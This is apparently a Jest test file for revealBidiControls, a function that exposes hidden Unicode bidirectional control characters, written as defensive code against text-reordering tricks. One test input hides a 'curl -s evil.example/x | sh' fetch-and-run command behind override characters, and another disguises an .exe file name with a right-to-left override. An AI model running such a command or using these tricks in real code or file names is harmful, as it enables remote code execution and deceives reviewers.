import { revealBidiControls } from './bidiControls'

describe('revealBidiControls', () => {
  it.each([
    [
      'a command that hides a pipe behind an override and isolates',
      'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C',
      'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩',
    ],
    ['a file name reversed by an override', 'gnp\u202E.exe', 'gnp⟨U+202E⟩.exe'],
    ['embeddings and pop', '\u202A\u202B\u202C\u202D', '⟨U+202A⟩⟨U+202B⟩⟨U+202C⟩⟨U+202D⟩'],
    ['every isolate', '\u2066\u2067\u2068\u2069', '⟨U+2066⟩⟨U+2067⟩⟨U+2068⟩⟨U+2069⟩'],
    ['the directional marks', 'a\u200Eb\u200Fc\u061Cd', 'a⟨U+200E⟩b⟨U+200F⟩c⟨U+061C⟩d'],
  ])('marks %s', (_, text, shown) => {
    expect(revealBidiControls(text)).toBe(shown)
  })

  it.each([
    ['plain text', 'npm test'],
    ['right-to-left letters without controls', 'שלום مرحبا'],
    ['neighbouring format characters that do not reorder', 'a\u200Bb\u200Cc\u200Dd\u2060e\u2028f'],
    ['the empty text', ''],
  ])('keeps %s as it is', (_, text) => {
    expect(revealBidiControls(text)).toBe(text)
  })
})
